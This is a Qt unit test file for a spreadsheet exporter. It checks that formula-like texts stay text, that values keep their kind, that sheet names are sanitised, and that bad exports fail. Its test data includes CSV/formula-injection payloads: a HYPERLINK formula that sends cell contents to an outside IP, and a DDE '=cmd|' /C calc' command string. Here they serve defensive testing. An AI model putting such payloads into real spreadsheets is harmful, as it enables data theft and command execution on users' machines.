/*
 * Writes workbooks with XlsxWriter::write(), reads them back through XlsxSheet and compares what
 * the file really holds. The cases cover texts that look like formulas, the kinds of values, sheet
 * names made from titles, and two exports that must fail. Row 0 of a sheet that was read is the
 * header, so the first data row is row 1.
 */
#include <QDate>
#include <QTemporaryDir>
#include <QTest>

#include "frame/XlsxWriter.h"
#include "support/TestRegistry.h"
#include "support/XlsxSheet.h"

class TestXlsxWriter : public QObject
{
    Q_OBJECT
private:
    // Shared by the test functions. The rows of a data-driven test write to the same file name
    // again, so write() must replace an existing file.
    QTemporaryDir m_dir;

private slots:
    // A text that a spreadsheet program would take for a formula stays the text that was written.
    void textsAreNeverFormulas_data()
    {
        QTest::addColumn<QString>("text");
        QTest::newRow("sum") << QStringLiteral("=1+2");
        QTest::newRow("link") << QStringLiteral("=HYPERLINK(\"http://198.51.100.7/?\"&A1;\"Tıkla\")");
        QTest::newRow("command") << QStringLiteral("=cmd|' /C calc'!A0");
        // An ordinary phone number starts with a sign that can open a formula, so refusing or
        // altering such texts would damage real data.
        QTest::newRow("plus phone") << QStringLiteral("+90 532 000 00 00");
        QTest::newRow("minus") << QStringLiteral("-2+3");
        QTest::newRow("at") << QStringLiteral("@SUM(A1:A2)");
        // The leading tab has to come back as well; the comparison is with the whole text.
        QTest::newRow("tab") << QStringLiteral("\t=1");
        // A workbook stores its sheets as XML, so these signs must be escaped on writing and come
        // back unescaped.
        QTest::newRow("xml signs") << QStringLiteral("<b>a & \"b\"</b>");
    }
    void textsAreNeverFormulas()
    {
        QFETCH(QString, text);
        const QString path = m_dir.filePath(QStringLiteral("metin.xlsx"));
        QString error;
        QVERIFY2(XlsxWriter::write(path, QStringLiteral("Liste"), {{QStringLiteral("Ünvanı")}, {QStringLiteral("Tutar"), true}},
                                   {{text, 12.5}}, QString(), &error),
                 qPrintable(error));
        const XlsxSheet sheet = XlsxSheet::read(path);
        QVERIFY(!sheet.anyFormula());
        QCOMPARE(sheet.cell(1, 0).text, text);
        // The text must be stored as text, while 12.5 beside it must stay a number.
        QVERIFY(!sheet.cell(1, 0).number);
        // The file holds the number with a decimal point, whatever separator a Turkish display
        // would use.
        QCOMPARE(sheet.cell(1, 1).text, QStringLiteral("12.5"));
        QVERIFY(sheet.cell(1, 1).number);
    }

    // Values keep their kind: numbers and dates stay numbers, a zero date stays empty.
    void valuesKeepTheirKind()
    {
        const QString path = m_dir.filePath(QStringLiteral("tur.xlsx"));
        QString error;
        QVERIFY2(XlsxWriter::write(path, QStringLiteral("Liste"),
                                   {{QStringLiteral("Ad")}, {QStringLiteral("Adet")}, {QStringLiteral("Tarih")}, {QStringLiteral("Boş")}},
                                   {{QStringLiteral("Halat"), 3, QDate(2026, 3, 5), QDate()}}, QString(), &error),
                 qPrintable(error));
        const XlsxSheet sheet = XlsxSheet::read(path);
        QCOMPARE(sheet.row(0), (QStringList{QStringLiteral("Ad"), QStringLiteral("Adet"), QStringLiteral("Tarih"), QStringLiteral("Boş")}));
        QCOMPARE(sheet.cell(1, 1).text, QStringLiteral("3"));
        QVERIFY(sheet.cell(1, 2).number);
        // Counted in days: 1 January 2026 is 46023, and 31 + 28 + 4 days later is 46086.
        QCOMPARE(sheet.cell(1, 2).text, QStringLiteral("46086")); // 5 March 2026 as a spreadsheet date
        // An invalid QDate leaves the cell without text, so no day number for a date that is not
        // there.
        QCOMPARE(sheet.cell(1, 3).text, QString());
    }

    // Any title becomes a sheet name the spreadsheet accepts; the file is always written.
    void sheetNamesFromAnyTitle_data()
    {
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("sheet");
        QTest::newRow("plain") << QStringLiteral("Kullanıcı Listesi") << QStringLiteral("Kullanıcı Listesi");
        // Each forbidden sign becomes one space, so the colon and the space after it leave two
        // spaces before "Özet".
        QTest::newRow("slash and colon") << QStringLiteral("Ciro 2025/2026: Özet") << QStringLiteral("Ciro 2025 2026  Özet");
        // Apostrophes are removed at the two ends only; the one after "Özel" stays.
        QTest::newRow("apostrophes") << QStringLiteral("'Özel' Liste'") << QStringLiteral("Özel' Liste");
        // Sheet names may have at most 31 characters, and "Bakım Sözleşmesi Olan Tesisleri" is
        // exactly 31 long.
        QTest::newRow("long") << QStringLiteral("Bakım Sözleşmesi Olan Tesislerin Listesi") << QStringLiteral("Bakım Sözleşmesi Olan Tesisleri");
        // Nothing is left once the apostrophes are gone, so the name falls back to Sheet1, as it
        // does for an empty title.
        QTest::newRow("only quotes") << QStringLiteral("''") << QStringLiteral("Sheet1");
        QTest::newRow("empty") << QString() << QStringLiteral("Sheet1");
    }
    void sheetNamesFromAnyTitle()
    {
        QFETCH(QString, title);
        QFETCH(QString, sheet);
        const QString path = m_dir.filePath(QStringLiteral("sayfa.xlsx"));
        QString error;
        QVERIFY2(XlsxWriter::write(path, title, {{QStringLiteral("Ad")}}, {{QStringLiteral("x")}}, QString(), &error), qPrintable(error));
        const XlsxSheet read = XlsxSheet::read(path);
        QCOMPARE(read.name(), sheet);
        QCOMPARE(read.cell(1, 0).text, QStringLiteral("x"));
    }

    // A cell the file cannot hold (more than 32,767 characters) fails the export and says where,
    // instead of leaving the cell out without a word.
    void aCellThatCannotBeWrittenFailsTheExport()
    {
        const QString path = m_dir.filePath(QStringLiteral("uzun.xlsx"));
        QString error;
        // The long text sits in the second data row. With the header as row 1 that is row 3,
        // column 2 in the message, which counts from 1 while XlsxSheet::cell() counts from 0.
        QVERIFY(!XlsxWriter::write(path, QStringLiteral("Liste"), {{QStringLiteral("Ad")}, {QStringLiteral("Metin")}},
                                   {{QStringLiteral("a"), QStringLiteral("b")}, {QStringLiteral("c"), QString(40000, u'x')}}, QString(),
                                   &error));
        QVERIFY2(error.contains(QStringLiteral("satır 3, sütun 2")), qPrintable(error));
    }

    void anUnwritableFileFails()
    {
        QString error;
        // The folders in this path do not exist, so the file cannot be created; write() must
        // return false and fill in the error text.
        QVERIFY(!XlsxWriter::write(m_dir.filePath(QStringLiteral("yok/klasor/dosya.xlsx")), QStringLiteral("Liste"),
                                   {{QStringLiteral("Ad")}}, {}, QString(), &error));
        QVERIFY(!error.isEmpty());
    }
};

VK_TEST(TestXlsxWriter)
#include "tst_XlsxWriter.moc"
